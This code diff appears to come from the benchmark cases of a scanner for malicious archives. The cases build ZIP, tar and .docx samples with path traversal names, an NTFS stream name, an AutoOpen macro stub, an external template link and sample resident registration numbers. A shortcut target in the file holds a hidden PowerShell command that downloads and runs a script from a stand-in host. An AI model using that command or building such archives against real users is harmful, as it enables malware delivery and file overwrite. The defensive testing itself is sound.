@@ -47,7 +47,10 @@ function pyZip(out: string, entries: [name: string, data: string][]): string {
 }
 
 /** A gzip-compressed tar written by python's tarfile: files with data, or links. */
-function pyTarGz(out: string, entries: ({ name: string; data: string } | { name: string; symlink: string } | { name: string; hardlink: string })[]): string {
+function pyTarGz(
+  out: string,
+  entries: ({ name: string; data: string } | { name: string; symlink: string } | { name: string; hardlink: string })[],
+): string {
   python(
     [
       "import io, json, sys, tarfile",
@@ -69,7 +72,12 @@ function pyTarGz(out: string, entries: ({ name: string; data: string } | { name:
 }
 
 /** A ZIP made by Info-ZIP's zip from files written under `dir/src`; names may be raw bytes. */
-function infoZip(dir: string, out: string, files: [name: Buffer | string, data: string | Buffer][], flags: string[] = []): string {
+function infoZip(
+  dir: string,
+  out: string,
+  files: [name: Buffer | string, data: string | Buffer][],
+  flags: string[] = [],
+): string {
   const src = join(dir, "src");
   mkdirSync(src, { recursive: true });
   for (const [name, data] of files) {
@@ -78,7 +86,10 @@ function infoZip(dir: string, out: string, files: [name: Buffer | string, data: 
     writeFileSync(path, data);
   }
   // zip walks the folder itself, so names reach the archive as the bytes on disk.
-  execFileSync("zip", ["-q", "-X", "-r", "-D", ...flags, out, "."], { cwd: src, env: { ...process.env, LANG: "C", LC_ALL: "C" } });
+  execFileSync("zip", ["-q", "-X", "-r", "-D", ...flags, out, "."], {
+    cwd: src,
+    env: { ...process.env, LANG: "C", LC_ALL: "C" },
+  });
   return out;
 }
 
@@ -95,7 +106,12 @@ function officeDocx(out: string, extra: [string, string][]): string {
   const document =
     '<?xml version="1.0" encoding="UTF-8"?><w:document xmlns:w="http://schemas.openxmlformats.org/wordprocessingml/2006/main">' +
     "<w:body><w:p><w:r><w:t>Quarterly report</w:t></w:r></w:p></w:body></w:document>";
-  return pyZip(out, [["[Content_Types].xml", contentTypes], ["_rels/.rels", rels], ["word/document.xml", document], ...extra]);
+  return pyZip(out, [
+    ["[Content_Types].xml", contentTypes],
+    ["_rels/.rels", rels],
+    ["word/document.xml", document],
+    ...extra,
+  ]);
 }
 
 /** Bytes that begin like a Windows program (MZ header and PE signature). */
@@ -122,7 +138,9 @@ function powershellLnk(): Buffer {
   return Buffer.concat([
     header,
     unicode("Invoice"),
-    unicode("C:\\Windows\\System32\\WindowsPowerShell\\v1.0\\powershell.exe -w hidden -c \"iex (iwr http://example.test/p.ps1)\""),
+    unicode(
+      'C:\\Windows\\System32\\WindowsPowerShell\\v1.0\\powershell.exe -w hidden -c "iex (iwr http://example.test/p.ps1)"',
+    ),
   ]);
 }
 
@@ -132,42 +150,66 @@ export const cases: BenchCaseSpec[] = [
     category: "path",
     title: { en: "Path traversal (../)", ko: "경로 탐색(../)" },
     detect: { severity: "danger" },
-    build: (d) => pyZip(join(d, "traversal.zip"), [["readme.txt", "hello\n"], ["../evil.txt", hostile]]),
+    build: (d) =>
+      pyZip(join(d, "traversal.zip"), [
+        ["readme.txt", "hello\n"],
+        ["../evil.txt", hostile],
+      ]),
   },
   {
     id: "zip-deep-traversal",
     category: "path",
     title: { en: "Deep path traversal (../../../../)", ko: "깊은 경로 탐색(../../../../)" },
     detect: { severity: "danger" },
-    build: (d) => pyZip(join(d, "deep.zip"), [["readme.txt", "hello\n"], ["docs/../../../../../tmp/evil.txt", hostile]]),
+    build: (d) =>
+      pyZip(join(d, "deep.zip"), [
+        ["readme.txt", "hello\n"],
+        ["docs/../../../../../tmp/evil.txt", hostile],
+      ]),
   },
   {
     id: "zip-backslash-traversal",
     category: "path",
     title: { en: "Backslash path traversal", ko: "역슬래시 경로 탐색" },
     detect: { severity: "danger" },
-    build: (d) => pyZip(join(d, "backslash.zip"), [["readme.txt", "hello\n"], ["..\\..\\evil.bat", hostile]]),
+    build: (d) =>
+      pyZip(join(d, "backslash.zip"), [
+        ["readme.txt", "hello\n"],
+        ["..\\..\\evil.bat", hostile],
+      ]),
   },
   {
     id: "zip-absolute",
     category: "path",
     title: { en: "Absolute Unix path (/tmp/…)", ko: "절대 경로(/tmp/…)" },
     detect: { severity: "danger" },
-    build: (d) => pyZip(join(d, "absolute.zip"), [["readme.txt", "hello\n"], ["/tmp/evil.sh", hostile]]),
+    build: (d) =>
+      pyZip(join(d, "absolute.zip"), [
+        ["readme.txt", "hello\n"],
+        ["/tmp/evil.sh", hostile],
+      ]),
   },
   {
     id: "zip-drive",
     category: "path",
     title: { en: "Windows drive path (C:/…)", ko: "윈도우 드라이브 경로(C:/…)" },
     detect: { severity: "danger" },
-    build: (d) => pyZip(join(d, "drive.zip"), [["readme.txt", "hello\n"], ["C:/Windows/System32/evil.dll", hostile]]),
+    build: (d) =>
+      pyZip(join(d, "drive.zip"), [
+        ["readme.txt", "hello\n"],
+        ["C:/Windows/System32/evil.dll", hostile],
+      ]),
   },
   {
     id: "zip-unc",
     category: "path",
     title: { en: "Network share path (//server/…)", ko: "네트워크 공유 경로(//서버/…)" },
     detect: { severity: "danger" },
-    build: (d) => pyZip(join(d, "unc.zip"), [["readme.txt", "hello\n"], ["//server/share/evil.exe", hostile]]),
+    build: (d) =>
+      pyZip(join(d, "unc.zip"), [
+        ["readme.txt", "hello\n"],
+        ["//server/share/evil.exe", hostile],
+      ]),
   },
   {
     id: "zip-symlink",
@@ -221,7 +263,11 @@ export const cases: BenchCaseSpec[] = [
     category: "path",
     title: { en: "NTFS alternate data stream name", ko: "NTFS 숨은 데이터 스트림 이름" },
     detect: { severity: "danger" },
-    build: (d) => pyZip(join(d, "ads.zip"), [["report.txt", "hello\n"], ["report.txt:payload.exe", hostile]]),
+    build: (d) =>
+      pyZip(join(d, "ads.zip"), [
+        ["report.txt", "hello\n"],
+        ["report.txt:payload.exe", hostile],
+      ]),
   },
   {
     id: "zip-appended-payload",
@@ -239,14 +285,23 @@ export const cases: BenchCaseSpec[] = [
     category: "path",
     title: { en: "Reserved device names (CON, AUX)", ko: "장치 예약 이름(CON, AUX)" },
     detect: { severity: "warn" },
-    build: (d) => pyZip(join(d, "reserved.zip"), [["readme.txt", "hello\n"], ["CON.txt", hostile], ["docs/aux", hostile]]),
+    build: (d) =>
+      pyZip(join(d, "reserved.zip"), [
+        ["readme.txt", "hello\n"],
+        ["CON.txt", hostile],
+        ["docs/aux", hostile],
+      ]),
   },
   {
     id: "zip-control-char",
     category: "path",
     title: { en: "Control character in a name", ko: "이름 속 제어 문자" },
     detect: { severity: "warn" },
-    build: (d) => pyZip(join(d, "control.zip"), [["readme.txt", "hello\n"], ["bad\u0007name\u001b[2J.txt", hostile]]),
+    build: (d) =>
+      pyZip(join(d, "control.zip"), [
+        ["readme.txt", "hello\n"],
+        ["bad\u0007name\u001b[2J.txt", hostile],
+      ]),
   },
   {
     id: "zip-rtlo",
@@ -316,7 +371,10 @@ export const cases: BenchCaseSpec[] = [
     category: "content",
     title: { en: "Korean resident registration numbers", ko: "주민등록번호 포함" },
     detect: { severity: "warn" },
-    build: (d) => infoZip(d, join(d, "pii.zip"), [["members.csv", "이름,주민등록번호\n홍길동,900101-1234567\n김철수,850505-2345678\n"]]),
+    build: (d) =>
+      infoZip(d, join(d, "pii.zip"), [
+        ["members.csv", "이름,주민등록번호\n홍길동,900101-1234567\n김철수,850505-2345678\n"],
+      ]),
   },
   {
     id: "zip-bomb",
@@ -386,7 +444,11 @@ export const cases: BenchCaseSpec[] = [
     category: "path",
     title: { en: "Case-only duplicate paths", ko: "대소문자만 다른 중복 경로" },
     detect: { severity: "warn" },
-    build: (d) => pyZip(join(d, "duplicate.zip"), [["docs/Readme.txt", "first\n"], ["docs/README.txt", "second, replaces the first on Windows\n"]]),
+    build: (d) =>
+      pyZip(join(d, "duplicate.zip"), [
+        ["docs/Readme.txt", "first\n"],
+        ["docs/README.txt", "second, replaces the first on Windows\n"],
+      ]),
   },
   {
     id: "zip-sjis-names",
@@ -437,7 +499,10 @@ export const cases: BenchCaseSpec[] = [
             '<Relationship Id="rId1" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/attachedTemplate" ' +
             'Target="http://example.test/template.dotm" TargetMode="External"/></Relationships>',
         ],
-        ["word/settings.xml", '<?xml version="1.0" encoding="UTF-8"?><w:settings xmlns:w="http://schemas.openxmlformats.org/wordprocessingml/2006/main"/>'],
+        [
+          "word/settings.xml",
+          '<?xml version="1.0" encoding="UTF-8"?><w:settings xmlns:w="http://schemas.openxmlformats.org/wordprocessingml/2006/main"/>',
+        ],
       ]),
   },
   {
@@ -445,11 +510,16 @@ export const cases: BenchCaseSpec[] = [
     category: "content",
     title: { en: "Macros hidden in a .docx", ko: ".docx 속에 숨긴 매크로" },
     detect: { severity: "warn" },
-    build: (d) => officeDocx(join(d, "minutes.docx"), [["word/vbaProject.bin", "Attribute VB_Name = \"AutoOpen\"\n"]]),
+    build: (d) => officeDocx(join(d, "minutes.docx"), [["word/vbaProject.bin", 'Attribute VB_Name = "AutoOpen"\n']]),
   },
 ];
 
 /** Text in a legacy code page, through python's codecs (Node has no encoder for them). */
 function encode(text: string, codec: string): Buffer {
-  return execFileSync("python3", ["-c", "import sys; sys.stdout.buffer.write(sys.argv[1].encode(sys.argv[2]))", text, codec]);
+  return execFileSync("python3", [
+    "-c",
+    "import sys; sys.stdout.buffer.write(sys.argv[1].encode(sys.argv[2]))",
+    text,
+    codec,
+  ]);
 }
